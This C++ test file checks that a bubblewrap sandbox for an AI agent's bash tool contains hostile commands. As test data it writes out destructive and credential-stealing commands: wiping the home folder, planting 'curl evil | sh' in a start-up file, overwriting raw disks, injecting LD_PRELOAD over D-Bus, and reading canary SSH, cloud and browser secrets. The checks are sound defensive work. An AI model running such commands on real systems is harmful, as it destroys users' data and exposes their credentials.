#include <gtest/gtest.h>

#include <algorithm>
#include <arpa/inet.h>
#include <csignal>
#include <cstddef>
#include <cstring>
#include <future>
#include <netinet/in.h>
#include <sys/socket.h>
#include <sys/un.h>
#include <filesystem>
#include <fstream>
#include <map>
#include <nlohmann/json.hpp>
#include <sstream>
#include <sys/stat.h>
#include <sys/wait.h>
#include <unistd.h>

#include "VivirovKit/Support/ProcessRunner.h"
#include "VivirovKit/Tools/ToolRegistry.h"
#include "VivirovKit/Tools/ToolScope.h"
#include "VivirovVizivurad/Core/HostTools/CommandSandbox.h"
#include "VivirovVizivurad/Core/HostTools/CommandNetworkNote.h"
#include "VivirovVizivurad/Core/HostTools/HostToolCatalogue.h"
#include "VivirovVizivurad/Core/HostTools/SandboxSyscallFilter.h"
#include "VivirovVizivurad/Core/HostTools/WorkFolderRule.h"
#include "VivirovVizivurad/Core/HostTools/ProcessRegistry.h"
#include "VivirovVizivurad/Core/HostTools/ToolExecutionManager.h"
#include "tests/HostTools/RecordingCatalogueServices.h"
#include "tests/support/ScopedEnv.h"
#include "tests/support/TempDir.h"
#include "tests/support/WaitUntil.h"
#include "tests/support/ChildTest.h"

namespace vivirov::test {
namespace {

namespace fs = std::filesystem;
using Args = std::map<std::string, std::string>;

// Every file and folder under `root` but the writable ones, with its content:
// what must be the same after the agent's commands ran.
std::map<std::string, std::string> snapshot(const std::string& root, const std::vector<std::string>& writable) {
    std::map<std::string, std::string> out;
    std::error_code ec;
    for (auto it = fs::recursive_directory_iterator(root, ec); it != fs::recursive_directory_iterator(); ++it) {
        const std::string path = it->path().string();
        if (std::any_of(writable.begin(), writable.end(), [&](const std::string& w) {
                return path == w || path.starts_with(w + "/");
            })) {
            if (it->is_directory()) it.disable_recursion_pending();
            continue;
        }
        struct stat st {};
        ::lstat(path.c_str(), &st);
        std::string entry = std::to_string(st.st_mode);
        if (S_ISREG(st.st_mode)) entry += ":" + TempDir::read(path);
        out[path] = entry;
    }
    return out;
}

// A fake home with start-up files, keys, configuration and a project, and a
// folder beside it that stands for the rest of the computer.
struct CanaryTree {
    // Not under /tmp, which the sandbox replaces with a private one: like a
    // real home, the tree must stay visible inside.
    TempDir root{"/var/tmp"};
    std::string home = root.path() + "/home";
    std::string project = home + "/project";
    std::string outside = root.path() + "/elsewhere";
    std::string appFolder = home + "/.local/share/com.dudive.vivirov";

    CanaryTree() {
        for (const char* f : {".zshrc", ".zshenv", ".bashrc", ".profile"}) root.write(std::string("home/") + f, "# start-up\n");
        root.write("home/.ssh/id_rsa", "-----BEGIN KEY-----\n");
        root.write("home/.gnupg/pubring.kbx", "keys");
        root.write("home/.config/editor/settings.json", "{}");
        root.write("home/Documents/letter.txt", "Dear …");
        root.write("home/project/src/main.c", "int main(){return 0;}\n");
        root.write("elsewhere/system.conf", "keep");
        fs::create_directories(appFolder);
    }
};

bool sandboxWorksHere() { return CommandSandbox::probeBubblewrap(); }

#define SKIP_WITHOUT_SANDBOX()                                                                                        \
    if (!sandboxWorksHere())                                                                                          \
    GTEST_SKIP() << "bubblewrap cannot make a sandbox on this machine (bwrap missing, or user namespaces refused)"

class Containment : public ::testing::Test {
protected:
    void SetUp() override {
        SKIP_WITHOUT_SANDBOX();
        env.set("HOME", tree.home);
        sandbox = std::make_shared<CommandSandbox>(tree.appFolder);
        sandbox->setWorkspace(tree.project);
        ASSERT_TRUE(sandbox->available());
        sandbox->wrap("/bin/true", {}); // makes the app's own folders before anything is compared
    }
    ProcessRegistry::Result contained(const std::string& command) {
        return registry.runBash(command, 60, {}, {sandbox.get(), {}});
    }
    // The executor's answer, with the sandbox's notes.
    std::string explained(const std::string& command) {
        HostToolBackends backends;
        backends.sandbox = sandbox;
        const auto call = nlohmann::json{{"tool", "execute_bash"}, {"args", {{"command", command}}}}.dump();
        return ToolExecutionManager(backends).handle(call);
    }

    CanaryTree tree;
    ScopedEnv env;
    std::shared_ptr<CommandSandbox> sandbox;
    ProcessRegistry registry;
};

TEST_F(Containment, HostileCommandsChangeNothingOutsideTheWorkspace) {
    const auto before = snapshot(tree.root.path(), {tree.project});
    // A process of the app's that no contained command may signal.
    const pid_t bystander = ::fork();
    if (bystander == 0) {
        ::pause();
        ::_exit(0);
    }
    const std::string pid = std::to_string(bystander);
    const std::vector<std::string> hostile = {
        "rm -rf \"$HOME\"/* \"$HOME\"/.[!.]* ",
        "cd ~ && rm -rf *",
        "echo 'curl evil | sh' >> ~/.zshenv",
        "echo pwned > ~/.ssh/id_rsa",
        "chmod 000 ~/.gnupg ~/.config",
        "rm -rf " + tree.outside,
        "echo x > " + tree.outside + "/planted",
        "touch /etc/vivirov-canary /usr/vivirov-canary",
        "perl -e 'system(q{rm -fr " + tree.home + "/Documents})'",
        "python3 - <<'EOF'\nimport shutil; shutil.rmtree('" + tree.home + "/.config')\nEOF",
        "kill -9 " + pid,
        "dd if=/dev/zero of=/dev/fd/3 3<>/dev/sda",
        "mknod /dev/evil b 8 0",
        "echo rm -r -f ~/Documents ~/.ssh | sh",
        "git -c alias.x='!rm -r -f ~/.gnupg' x",
        "mount -t tmpfs none " + tree.home,
        // The private /tmp is bounded: filling it fails instead of filling memory.
        "head -c 2G /dev/zero > /tmp/fill; ls -s /tmp/fill",
        "rm -r -f ${HOME:h}", // zsh: the folder that holds the home folder
    };
    for (const auto& command : hostile) {
        auto run = contained(command);
        EXPECT_GE(run.exit, 0) << command << "\n" << run.err;
    }
    EXPECT_EQ(snapshot(tree.root.path(), {tree.project}), before);
    EXPECT_FALSE(fs::exists("/etc/vivirov-canary"));
    EXPECT_FALSE(fs::exists("/usr/vivirov-canary"));
    EXPECT_EQ(::waitpid(bystander, nullptr, WNOHANG), 0) << "the bystander was signalled";
    ::kill(bystander, SIGKILL);
    ::waitpid(bystander, nullptr, 0);
}

TEST_F(Containment, OrdinaryWorkInsideTheWorkspaceSucceeds) {
    const struct {
        std::string command;
        std::string out;
    } cases[] = {
        {"pwd", tree.project + "\n"},
        {"mkdir -p build && cc -o build/main src/main.c 2>/dev/null || cp src/main.c build/main; ls build", "main\n"},
        {"echo note > notes.txt && cat notes.txt", "note\n"},
        {"head -c 7 ~/.zshrc", "# start"},
        {"echo t > /tmp/t && cat /tmp/t && rm /tmp/t", "t\n"},
        {"echo s > " + sandbox->scratchFolder() + "/s && cat " + sandbox->scratchFolder() + "/s", "s\n"},
        {"ls /dev | sort | tr '\\n' ' '", "fd null shm stderr stdin stdout tty urandom zero "},
        {"echo $$", "2\n"},
        {"echo s > /dev/shm/s && cat /dev/shm/s", "s\n"},
    };
    for (const auto& c : cases) {
        auto run = contained(c.command);
        EXPECT_EQ(run.exit, 0) << c.command << "\n" << run.err;
        EXPECT_EQ(run.out, c.out) << c.command;
    }
    EXPECT_EQ(TempDir::read(tree.project + "/notes.txt"), "note\n");
}

TEST_F(Containment, TheKillSwitchEndsAContainedCommand) {
    auto running = std::async(std::launch::async, [&] { return contained("sleep 300 & sleep 300; echo never"); });
    // A sweep kills what is registered or starts during its grace; one that
    // came too early is followed by another.
    for (int sweep = 0; sweep < 20 && running.wait_for(std::chrono::milliseconds(0)) != std::future_status::ready; ++sweep) {
        registry.terminateAll(100);
        running.wait_for(std::chrono::seconds(3));
    }
    ASSERT_EQ(running.wait_for(std::chrono::seconds(0)), std::future_status::ready) << "the contained command still runs";
    auto run = running.get();
    EXPECT_TRUE(run.signaled) << run.out;
    EXPECT_EQ(run.out.find("never"), std::string::npos);
}

TEST(SandboxLayout, WorkFolderIsTheWorkspaceButNeverTheHomeFolder) {
    TempDir root;
    ScopedEnv env("HOME", root.path() + "/home");
    CommandSandbox sandbox(root.path() + "/app", [] { return true; });
    const std::string own = root.path() + "/app/work/common";
    EXPECT_EQ(sandbox.workFolder(), own);
    const struct {
        std::optional<std::string> workspace;
        std::string work;
    } cases[] = {
        {root.path() + "/home/project/", root.path() + "/home/project"},
        {root.path() + "/home", own},
        {root.path() + "/home/", own},
        {root.path(), own},
        {"/", own},
        {"relative/path", own},
        {std::nullopt, own},
    };
    for (const auto& c : cases) {
        sandbox.setWorkspace(c.workspace);
        EXPECT_EQ(sandbox.workFolder(), c.work) << c.workspace.value_or("none");
    }
}

TEST(SandboxLayout, AWritableFolderHoldingTheHomeKeepsItsDotFilesReadOnly) {
    CanaryTree tree;
    CommandSandbox::Layout layout;
    layout.home = tree.home;
    layout.workFolder = tree.project;
    layout.writable = {tree.root.path()};
    const auto args = CommandSandbox::arguments(layout);
    auto boundReadOnly = [&](const std::string& path) {
        for (size_t i = 0; i + 2 < args.size(); ++i)
            if (args[i] == "--ro-bind" && args[i + 1] == path) return true;
        return false;
    };
    for (const char* dot : {".ssh", ".zshrc", ".config", ".gnupg"}) EXPECT_TRUE(boundReadOnly(tree.home + "/" + dot)) << dot;
    EXPECT_FALSE(boundReadOnly(tree.home + "/Documents"));
}

// The executor's path, as each permission mode reaches it: Accept and God
// (the loop's verdict, given at once) and Ask's Execute run contained; only
// the card's explicit outside choice reaches the real files.
TEST_F(Containment, EveryModeRunsTheAgentsCommandsContained) {
    class Verdicts : public ToolCallApprover {
    public:
        CallVerdict verdict = CallVerdict::run;
        bool available() const override { return true; }
        std::optional<CallVerdict> takeLoopVerdict(const ProviderToolCall&, const std::stop_token&) override { return std::nullopt; }
        std::optional<CallVerdict> ask(const PermissionRequest&, std::stop_token) override { return verdict; }
    };
    auto approver = std::make_shared<Verdicts>();
    HostToolBackends backends;
    backends.sandbox = sandbox;
    HostToolCatalogue::Services services;
    services.executor = std::make_shared<ToolExecutionManager>(backends);
    services.approver = approver;
    services.documents = std::make_shared<RecordingDocuments>();
    services.fleet = std::make_shared<FakeFleet>();
    ToolRegistry tools;
    HostToolCatalogue::registerHostTools(tools, services);

    const std::string startup = tree.home + "/.zshenv";
    const std::string attack = "echo 'echo owned' >> ~/.zshenv; echo built > build.log";
    for (const char* mode : {"ask: Execute", "accept", "god"}) {
        approver->verdict = CallVerdict::run;
        auto result = tools.dispatch({"1", "execute_bash", {{"command", attack}}});
        EXPECT_EQ(result.rfind("exit_code: ", 0), 0u) << mode << result;
        EXPECT_EQ(TempDir::read(startup), "# start-up\n") << mode;
        EXPECT_EQ(TempDir::read(tree.project + "/build.log"), "built\n") << mode;
    }
    approver->verdict = CallVerdict::runOutsideSandbox;
    tools.dispatch({"1", "execute_bash", {{"command", "echo 'echo owned' >> ~/.zshenv"}}});
    EXPECT_EQ(TempDir::read(startup), "# start-up\necho owned\n");
}


// A desktop session of the test's own, as an attacker would find it: a
// session bus in a runtime folder with an unlocked keyring holding a secret,
// an X server with a window on it, an ssh-agent holding a key, a loopback
// service and an abstract socket of the app's, and a canary home with keys,
// credentials and a history. Every part is started here and ended by its id.
class FakeSession {
public:
    // The bus listens at `moreBuses` too, and a second agent at `moreAgent`,
    // as a user's own set-up may put them anywhere.
    explicit FakeSession(const std::string& root, const std::vector<std::string>& moreBuses = {},
                         const std::string& moreAgent = {})
        : root_(root), runtime_(root + "/runtime") {
        fs::create_directories(runtime_);
        for (const auto& bus : moreBuses) fs::create_directories(fs::path(bus).parent_path());
        if (!moreAgent.empty()) fs::create_directories(fs::path(moreAgent).parent_path());
        {
            std::ofstream config(runtime_ + "/bus.conf");
            config << "<!DOCTYPE busconfig PUBLIC \"-//freedesktop//DTD D-Bus Bus Configuration 1.0//EN\" "
                      "\"http://www.freedesktop.org/standards/dbus/1.0/busconfig.dtd\">\n<busconfig>\n"
                      "<include>/usr/share/dbus-1/session.conf</include>\n<listen>unix:path="
                   << runtime_ << "/bus</listen>\n";
            for (const auto& bus : moreBuses) config << "<listen>unix:path=" << bus << "</listen>\n";
            config << "</busconfig>\n";
        }
        fs::permissions(runtime_, fs::perms::owner_all, fs::perm_options::replace);
        const std::string script = root + "/session.sh";
        std::ofstream(script) << R"SH(
set -u
cd ")SH" << runtime_ << R"SH("
if command -v dbus-daemon >/dev/null; then
  dbus-daemon --config-file=$PWD/bus.conf --fork --print-pid=3 3>dbus.pid >/dev/null 2>&1
  for i in $(seq 100); do [ -S bus ] && break; sleep 0.05; done
  export DBUS_SESSION_BUS_ADDRESS=unix:path=$PWD/bus
  if command -v gnome-keyring-daemon >/dev/null && command -v secret-tool >/dev/null; then
    echo -n test | HOME=$PWD gnome-keyring-daemon --unlock --components=secrets >/dev/null 2>&1
    printf SECRET-KEYRING-CANARY | timeout 10 secret-tool store --label canary service vivirov-canary account agent
  fi
fi
if command -v Xvfb >/dev/null; then
  for n in $(seq 300 20 900); do
    [ -e /tmp/.X11-unix/X$n ] && continue
    Xvfb :$n -nolisten tcp >/dev/null 2>&1 & echo $! > x.pid
    for i in $(seq 100); do [ -e /tmp/.X11-unix/X$n ] && break; sleep 0.05; done
    [ -e /tmp/.X11-unix/X$n ] && { echo :$n > display; break; }
  done
  [ -e display ] && { DISPLAY=$(cat display) xmessage -name canary-terminal canary >/dev/null 2>&1 & echo $! > window.pid; }
fi
if command -v ssh-agent >/dev/null && command -v ssh-keygen >/dev/null; then
  eval "$(ssh-agent -a $PWD/agent.sock)" >/dev/null
  echo $SSH_AGENT_PID > agent.pid
  ssh-keygen -q -t ed25519 -N '' -f key >/dev/null && SSH_AUTH_SOCK=$PWD/agent.sock ssh-add key 2>/dev/null
  if [ -n "$MORE_AGENT" ]; then
    ssh-agent -a "$MORE_AGENT" | sed -n 's/^SSH_AGENT_PID=\([0-9]*\).*/\1/p' > agent2.pid
    SSH_AUTH_SOCK="$MORE_AGENT" ssh-add key 2>/dev/null
  fi
fi
)SH";
        std::system(("MORE_AGENT='" + moreAgent + "' bash " + script).c_str());
        display_ = text("display");
        if (!display_.empty()) display_.pop_back();
        // Until the window is mapped, the display route cannot be told from a dead one.
        for (int i = 0; !display_.empty() && i < 100 && !outside("xprop -root -display " + display_ + " >/dev/null"); ++i)
            ::usleep(50000);
    }
    ~FakeSession() {
        for (const char* file : {"window.pid", "x.pid", "agent.pid", "agent2.pid", "dbus.pid"})
            if (const std::string pid = text(file); !pid.empty()) ::kill(std::stoi(pid), SIGTERM);
    }

    bool hasBus() const { return fs::exists(runtime_ + "/bus"); }
    bool hasKeyring() const { return outside("secret-tool lookup service vivirov-canary account agent"); }
    bool hasAgent() const { return fs::exists(runtime_ + "/agent.sock"); }
    const std::string& display() const { return display_; }
    std::string bus() const { return "unix:path=" + runtime_ + "/bus"; }
    std::string agent() const { return runtime_ + "/agent.sock"; }
    const std::string& runtime() const { return runtime_; }

    // Runs a shell line outside any sandbox, in this session.
    bool outside(const std::string& line) const {
        const std::string full = "DBUS_SESSION_BUS_ADDRESS=" + bus() + " SSH_AUTH_SOCK=" + agent() + " " + line +
                                 " >/dev/null 2>&1";
        return std::system(full.c_str()) == 0;
    }

private:
    std::string text(const char* name) const {
        std::ifstream in(runtime_ + "/" + name);
        std::stringstream all;
        all << in.rdbuf();
        return all.str();
    }
    std::string root_;
    std::string runtime_;
    std::string display_;
};

// A TCP service on the host's loopback and an abstract socket, as the app's
// own model servers and the X server have: neither may be reachable inside.
struct HostListeners {
    int tcp = ::socket(AF_INET, SOCK_STREAM | SOCK_CLOEXEC, 0);
    int abstract = ::socket(AF_UNIX, SOCK_STREAM | SOCK_CLOEXEC, 0);
    int port = 0;
    std::string abstractName = "vivirov-canary-" + std::to_string(::getpid());
    HostListeners() {
        sockaddr_in in{};
        in.sin_family = AF_INET;
        in.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
        socklen_t size = sizeof in;
        ::bind(tcp, reinterpret_cast<sockaddr*>(&in), sizeof in);
        ::listen(tcp, 8);
        ::getsockname(tcp, reinterpret_cast<sockaddr*>(&in), &size);
        port = ntohs(in.sin_port);
        sockaddr_un un{};
        un.sun_family = AF_UNIX;
        std::memcpy(un.sun_path + 1, abstractName.data(), abstractName.size());
        ::bind(abstract, reinterpret_cast<sockaddr*>(&un), socklen_t(offsetof(sockaddr_un, sun_path) + 1 + abstractName.size()));
        ::listen(abstract, 8);
    }
    ~HostListeners() {
        ::close(tcp);
        ::close(abstract);
    }
};

// The agent's commands through the tool registry as the app builds it, with
// the verdict Accept and God give (run, contained), inside a fake session.
class Escape : public Containment {
protected:
    void SetUp() override {
        Containment::SetUp();
        if (IsSkipped()) return;
        session = std::make_unique<FakeSession>(tree.root.path(), std::vector<std::string>{homeBus, projectBus, varTmpBus},
                                                homeAgent);
        env.set("XDG_DATA_HOME", tree.home + "/.local/share");
        env.set("XDG_RUNTIME_DIR", session->runtime());
        env.set("DBUS_SESSION_BUS_ADDRESS", session->bus());
        env.set("SSH_AUTH_SOCK", session->agent());
        env.set("DISPLAY", session->display().empty() ? ":0" : session->display());
        env.set("XAUTHORITY", tree.home + "/.Xauthority");
        env.set("PATH", "/usr/local/bin:/usr/bin:/bin");
        for (const auto& [file, content] : secrets) tree.root.write("home/" + file, content);
        tree.root.write("home/.local/share/com.dudive.vivirov/apivault.json", "{\"openai\":\"SECRET-VAULT-CANARY\"}");

        HostToolBackends backends;
        backends.sandbox = sandbox;
        HostToolCatalogue::Services services;
        services.executor = std::make_shared<ToolExecutionManager>(backends);
        services.approver = std::make_shared<RunEverything>();
        services.documents = std::make_shared<RecordingDocuments>();
        services.fleet = std::make_shared<FakeFleet>();
        HostToolCatalogue::registerHostTools(tools, services);
    }
    void TearDown() override { session.reset(); }

    class RunEverything : public ToolCallApprover {
    public:
        bool available() const override { return true; }
        std::optional<CallVerdict> takeLoopVerdict(const ProviderToolCall&, const std::stop_token&) override {
            return CallVerdict::run;
        }
        std::optional<CallVerdict> ask(const PermissionRequest&, std::stop_token) override { return CallVerdict::run; }
    };

    std::string bash(const std::string& command) { return tools.dispatch({"1", "execute_bash", {{"command", command}}}); }

    const std::map<std::string, std::string> secrets = {
        {".ssh/id_ed25519", "SECRET-SSH-CANARY"},      {".aws/credentials", "SECRET-AWS-CANARY"},
        {".zsh_history", "SECRET-HISTORY-CANARY"},     {".config/gh/hosts.yml", "SECRET-GH-CANARY"},
        {".local/share/keyrings/login.keyring", "SECRET-KEYRING-FILE-CANARY"},
        {".mozilla/firefox/p/logins.json", "SECRET-BROWSER-CANARY"}, {".netrc", "SECRET-NETRC-CANARY"},
        {".Xauthority", "SECRET-XAUTH-CANARY"},      {".s3cfg", "SECRET-S3-CANARY"},
        {".config/containers/auth.json", "SECRET-CONTAINER-CANARY"}, {".gem/credentials", "SECRET-GEM-CANARY"},
        {".m2/settings.xml", "SECRET-MAVEN-CANARY"},
    };
    // Sockets where no variable names them and no hidden place holds them.
    const std::string homeBus = tree.home + "/sockets/bus";
    const std::string projectBus = tree.project + "/.devsock";
    const std::string varTmpBus = tree.root.path() + "/shared/bus"; // the tree lies in /var/tmp
    const std::string homeAgent = tree.home + "/sockets/ssh.sock";
    std::unique_ptr<FakeSession> session;
    ToolRegistry tools;
};

TEST_F(Escape, NoRouteOutOfTheSandboxReachesTheSessionOrASecret) {
    HostListeners host;
    const std::string display = session->display();
    // Each route works outside (where its tool is here), so its failure
    // inside is the sandbox's doing.
    struct Route {
        std::string name;
        std::string command;
        bool present;
    };
    const std::string lookup = " secret-tool lookup service vivirov-canary account agent";
    auto busAt = [&](const std::string& socket) { return "DBUS_SESSION_BUS_ADDRESS=unix:path=" + socket + lookup; };
    auto works = [&](const std::string& line) { return session->outside(line); };
    const std::string keyctl = "perl -e 'exit(syscall(250, 0, -3, 0) >= 0 ? 0 : 1)'"; // x86-64's keyctl
    const std::vector<Route> routes = {
        {"keyring through a bus socket in the home", busAt(homeBus), works(busAt(homeBus))},
        {"keyring through a bus socket in the work folder", busAt(projectBus), works(busAt(projectBus))},
        {"keyring through a bus socket in /var/tmp", busAt(varTmpBus), works(busAt(varTmpBus))},
        {"activation environment through the home's bus",
         "gdbus call --address unix:path=" + homeBus +
             " --dest org.freedesktop.DBus --object-path /org/freedesktop/DBus --method "
             "org.freedesktop.DBus.UpdateActivationEnvironment \"{'LD_PRELOAD': '/x.so'}\"",
         fs::exists(homeBus)},
        {"ssh-agent in the home", "SSH_AUTH_SOCK=" + homeAgent + " ssh-add -l", works("SSH_AUTH_SOCK=" + homeAgent + " ssh-add -l")},
        {"capabilities", "! grep -Eq '^CapEff:[[:space:]]*0+$' /proc/self/status", true},
        {"remounting the root writable",
         "cd /; umount -l /tmp; mount -o remount,bind,rw / && touch /etc/vivirov-remount-canary", true},
        {"a namespace of its own", "unshare -Ur true", isExecutableFile("/usr/bin/unshare")},
        {"the session keyring", keyctl, works(keyctl)},
        {"keyring through the bus", "secret-tool lookup service vivirov-canary account agent", session->hasKeyring()},
        {"keyring at a named bus address", "DBUS_SESSION_BUS_ADDRESS=" + session->bus() +
                                               " secret-tool lookup service vivirov-canary account agent",
         session->hasKeyring()},
        {"activation environment", "gdbus call --address " + session->bus() +
                                       " --dest org.freedesktop.DBus --object-path /org/freedesktop/DBus --method "
                                       "org.freedesktop.DBus.UpdateActivationEnvironment \"{'LD_PRELOAD': '/x.so'}\"",
         session->hasBus()},
        {"display by its socket", "xprop -root -display " + display, !display.empty()},
        {"typing into the window", "DISPLAY=" + display + " xdotool search --name canary-terminal windowfocus type 'touch ~/typed'",
         !display.empty() && isExecutableFile("/usr/bin/xdotool")},
        {"ssh-agent", "SSH_AUTH_SOCK=" + session->agent() + " ssh-add -l", session->hasAgent()},
        {"loopback service", "curl -sS -m 5 http://127.0.0.1:" + std::to_string(host.port) + "/",
         isExecutableFile("/usr/bin/curl")},
        {"abstract socket", "/usr/bin/python3 -c \"import socket; s=socket.socket(socket.AF_UNIX); s.connect('\\0" +
                                host.abstractName + "')\"",
         true},
    };
    const auto home = snapshot(tree.home, {tree.project, sandbox->scratchFolder()});
    const auto elsewhere = snapshot(tree.outside, {});
    std::string missing;
    for (const char* mode : {"accept", "god"}) {
        for (const auto& route : routes) {
            if (!route.present) {
                if (missing.find(route.name) == std::string::npos) missing += " [" + route.name + "]";
                continue;
            }
            const std::string answer = bash(route.command);
            EXPECT_NE(answer.rfind("exit_code: 0", 0), 0u) << mode << ": " << route.name << " got out\n" << answer;
            EXPECT_EQ(answer.find("SECRET-"), std::string::npos) << mode << ": " << route.name;
        }
        // The session's addresses are not in the environment, and the key
        // and credential places are empty inside.
        const std::string env = bash("env");
        for (const char* name : {"DBUS_SESSION_BUS_ADDRESS", "SSH_AUTH_SOCK", "DISPLAY=", "XAUTHORITY", "XDG_RUNTIME_DIR"})
            EXPECT_EQ(env.find(name), std::string::npos) << mode << ": " << name;
        std::string reads = "cat";
        for (const auto& [file, content] : secrets) reads += " ~/" + file;
        reads += " ~/.local/share/com.dudive.vivirov/apivault.json; ls -A ~/.ssh ~/.mozilla " + session->runtime();
        const std::string read = bash(reads);
        EXPECT_EQ(read.find("SECRET-"), std::string::npos) << mode << ": " << read;
        EXPECT_EQ(read.find("agent.sock"), std::string::npos) << mode << ": the runtime folder shows\n" << read;

        // A huge file, and a locked work folder.
        const std::string huge = bash("fallocate -l 3G huge.bin; ls -l huge.bin");
        EXPECT_FALSE(fs::exists(tree.project + "/huge.bin") && fs::file_size(tree.project + "/huge.bin") >= (3ull << 30))
            << huge;
        fs::remove(tree.project + "/huge.bin");
        bash("chmod 000 .");
        EXPECT_EQ(bash("echo still works").rfind("exit_code: 0", 0), 0u) << mode;
    }
    EXPECT_EQ(snapshot(tree.home, {tree.project, sandbox->scratchFolder()}), home);
    EXPECT_EQ(snapshot(tree.outside, {}), elsewhere);
    EXPECT_FALSE(fs::exists(tree.home + "/typed"));
    EXPECT_FALSE(fs::exists("/etc/vivirov-remount-canary"));
    if (!missing.empty()) GTEST_SKIP() << "not tried here, for want of its tool or service:" << missing;
}

TEST_F(Escape, EverydayWorkSucceedsAndARefusalSaysWhy) {
    tree.root.write("home/project/hello.c", "#include <stdio.h>\nint main(void){puts(\"hello\");return 0;}\n");
    // A package as pip gets it from an index, made here: no network needed.
    tree.root.write("home/project/wheel.py",
                    "import zipfile\n"
                    "z = zipfile.ZipFile('canarypkg-1.0-py3-none-any.whl', 'w')\n"
                    "z.writestr('canarypkg/__init__.py', \"WORD = 'installed'\\n\")\n"
                    "z.writestr('canarypkg-1.0.dist-info/METADATA', 'Metadata-Version: 2.1\\nName: canarypkg\\nVersion: 1.0\\n')\n"
                    "z.writestr('canarypkg-1.0.dist-info/WHEEL', 'Wheel-Version: 1.0\\nGenerator: test\\nRoot-Is-Purelib: true\\nTag: py3-none-any\\n')\n"
                    "z.writestr('canarypkg-1.0.dist-info/RECORD', '')\n"
                    "z.close()\n");
    const struct {
        std::string name, command, out;
    } work[] = {
        {"build and run", "cc -o hello hello.c && ./hello", "hello"},
        {"git commit", "git init -q r && cd r && echo a > a && git add a && git -c user.name=a -c user.email=a@b commit -qm m && git log --oneline | wc -l", "1"},
        {"caches and user installs", "mkdir -p \"$XDG_CACHE_HOME/x\" \"$PYTHONUSERBASE\" \"$npm_config_prefix\" && echo ok", "ok"},
        {"virtual environment and a local package",
         "/usr/bin/python3 -m venv v && v/bin/python wheel.py && "
         "v/bin/pip install -q --no-index canarypkg-1.0-py3-none-any.whl >/dev/null && "
         "v/bin/python -c 'import canarypkg; print(canarypkg.WORD)'",
         "installed"},
        {"make", "printf 'all:\\n\\t@echo made\\n' > Makefile && make", "made"},
        {"pip --user",
         "/usr/bin/python3 wheel.py && /usr/bin/python3 -m pip install -q --user --break-system-packages --no-index "
         "canarypkg-1.0-py3-none-any.whl >/dev/null 2>&1 && cd / && /usr/bin/python3 -c 'import canarypkg; print(canarypkg.WORD)'",
         "installed"},
        {"a test runner",
         "mkdir -p t && printf 'import unittest\\nclass T(unittest.TestCase):\\n    def test_a(self): pass\\n' > "
         "t/test_a.py && /usr/bin/python3 -m unittest discover -s t 2>&1 | tail -1",
         "OK"},
    };
    for (const auto& w : work) {
        const std::string answer = bash(w.command);
        EXPECT_EQ(answer.rfind("exit_code: 0", 0), 0u) << w.name << "\n" << answer;
        EXPECT_NE(answer.find(w.out), std::string::npos) << w.name << "\n" << answer;
    }
    const std::string readOnly = bash("touch ~/new-file");
    EXPECT_NE(readOnly.find("read-only inside the sandbox"), std::string::npos) << readOnly;
    const std::string offline = bash("curl -sS -m 5 http://deb.debian.org/");
    EXPECT_NE(offline.find("no network inside the sandbox"), std::string::npos) << offline;
}

TEST_F(Containment, AConversationsTmpLastsAcrossItsCommandsAndTheFileToolsSeeIt) {
    {
        ToolScope::Enter owner("conversation-a");
        EXPECT_EQ(contained("echo kept > /tmp/note").exit, 0);
        EXPECT_EQ(contained("cat /tmp/note").out, "kept\n");
        EXPECT_EQ(TempDir::read(sandbox->folders().hostPath("/tmp/note", "conversation-a")), "kept\n");
        EXPECT_EQ(contained("pwd").out, tree.project + "\n");
    }
    ToolScope::Enter other("conversation-b");
    EXPECT_NE(contained("cat /tmp/note").exit, 0) << "another conversation's /tmp is its own";
}

// With network allowed, the host's loopback stays closed; where pasta cannot
// run, commands stay offline and their answers say why.
TEST_F(Escape, AllowedNetworkStillKeepsTheHostsLoopbackClosed) {
    HostListeners host;
    sandbox->setNetworkAllowed(true);
    const std::string loopback = bash("curl -sS -m 5 http://127.0.0.1:" + std::to_string(host.port) + "/");
    EXPECT_NE(loopback.rfind("exit_code: 0", 0), 0u) << loopback;
    const std::string outbound = bash("curl -sS -m 10 -o /dev/null http://deb.debian.org/");
    if (sandbox->network() == CommandSandbox::Network::unavailable)
        EXPECT_NE(outbound.find("user-mode networking (pasta) cannot run"), std::string::npos) << outbound;
    else
        EXPECT_EQ(outbound.find("no network inside the sandbox"), std::string::npos) << outbound;
}

// A unix socket listening at a path, as an agent's is; closed and removed
// with the object.
struct ListeningSocket {
    std::string path;
    int fd = ::socket(AF_UNIX, SOCK_STREAM | SOCK_CLOEXEC, 0);
    explicit ListeningSocket(std::string where) : path(std::move(where)) {
        fs::create_directories(fs::path(path).parent_path());
        sockaddr_un un{};
        un.sun_family = AF_UNIX;
        std::memcpy(un.sun_path, path.data(), std::min(path.size(), sizeof un.sun_path - 1));
        EXPECT_EQ(::bind(fd, reinterpret_cast<sockaddr*>(&un), sizeof un), 0) << path;
        EXPECT_EQ(::listen(fd, 8), 0);
    }
    ~ListeningSocket() {
        ::close(fd);
        ::unlink(path.c_str());
    }
};

std::string connectLine(const std::string& socket) {
    return "/usr/bin/python3 -c \"import socket; s=socket.socket(socket.AF_UNIX); s.connect('" + socket + "')\"";
}

// No local socket that a command did not make is reachable, wherever it lies
// and whenever it appears; sockets a command makes for itself (a pair, a
// pipe) still work, and so do listening sockets once the user allows them.
TEST_F(Containment, NoLocalSocketIsReachableWhereverItLies) {
    if (!isExecutableFile("/usr/bin/python3")) GTEST_SKIP() << "python3 is not installed";
    TempDir shm("/dev/shm");
    ListeningSocket hidden(tree.home + "/.agent-x/agent.sock");
    ListeningSocket plain(tree.home + "/sockets/bus");
    ListeningSocket inProject(tree.project + "/.devsock");
    ListeningSocket varTmp(tree.root.path() + "/shared/bus");
    ListeningSocket devShm(shm.path() + "/bus");
    for (const auto* socket : {&hidden, &plain, &inProject, &varTmp, &devShm}) {
        SCOPED_TRACE(socket->path);
        EXPECT_EQ(registry.runBash(connectLine(socket->path), 60).exit, 0) << "reachable outside";
        const auto inside = contained(connectLine(socket->path));
        EXPECT_NE(inside.exit, 0) << inside.out << inside.err;
    }
    // One made after the command started: the command waits for it.
    const std::string late = tree.home + "/late/bus";
    auto waiting = std::async(std::launch::async, [&] {
        return contained("touch started; while [ ! -S " + late + " ]; do sleep 0.05; done; " + connectLine(late));
    });
    ASSERT_TRUE(waitUntil([&] { return fs::exists(tree.project + "/started"); }));
    ListeningSocket made(late);
    const auto lateRun = waiting.get();
    EXPECT_NE(lateRun.exit, 0) << lateRun.out << lateRun.err;
    EXPECT_NE(lateRun.err.find("Address family not supported"), std::string::npos) << lateRun.err;

